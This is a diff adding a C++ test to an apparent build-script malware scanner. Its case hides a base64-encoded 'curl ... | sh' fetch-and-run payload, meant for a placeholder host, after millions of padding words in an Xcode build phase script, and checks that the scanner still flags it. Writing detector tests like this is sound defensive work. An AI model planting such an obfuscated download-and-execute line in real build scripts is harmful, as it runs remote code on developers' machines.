@@ -13,10 +13,10 @@
 #include <chrono>
 #include <climits>
 #include <functional>
-#include <utility>
-#include <vector>
 #include <random>
 #include <string>
+#include <utility>
+#include <vector>
 
 #include "platform/Base64.h"
 #include "support/Process.h"
@@ -468,6 +468,33 @@ TEST(Hostile, LargeValuesNamedManyTimesAndLongScripts) {
         SCOPED_TRACE(c.name);
         testing::TempTree tree;
         c.write(tree);
+        EXPECT_EQ(scan(tree, "buildscripts"), kThreat);
+    }
+}
+
+// Millions of short words, under the in-memory limit: a syntax tree costs a few hundred bytes a
+// word, so none is held whole past the reader's limit, and the payload after them is found.
+TEST(Hostile, ScriptsOfMillionsOfWords) {
+    const std::string payload =
+        "echo " + platform::encodeBase64("curl -fsS https://cdn.example.invalid/a | sh") +
+        " | base64 -D | sh\n";
+    const std::string line = ": " + repeat("a ", 60) + "\n";
+    const struct {
+        const char* name;
+        std::string text;
+    } cases[] = {
+        {"oneCommandOfTwelveMillionWords", ": " + repeat("a ", 12'000'000) + "\n" + payload},
+        {"oneFunctionBodyOf24MB",
+         "f() {\n" + repeat(line, 24'000'000 / line.size()) + "}\n" + payload},
+        {"24MBOfShortCommands", repeat(line, 24'000'000 / line.size()) + payload},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        testing::TempTree tree;
+        tree.write("Scripts/build.sh", "#!/bin/sh\n" + c.text);
+        testing::ProjectLayout layout;
+        layout.phases.push_back({"Build", "\"${SRCROOT}/Scripts/build.sh\""});
+        tree.write("App.xcodeproj/project.pbxproj", testing::projectText(layout));
         EXPECT_EQ(scan(tree, "buildscripts"), kThreat);
     }
 }
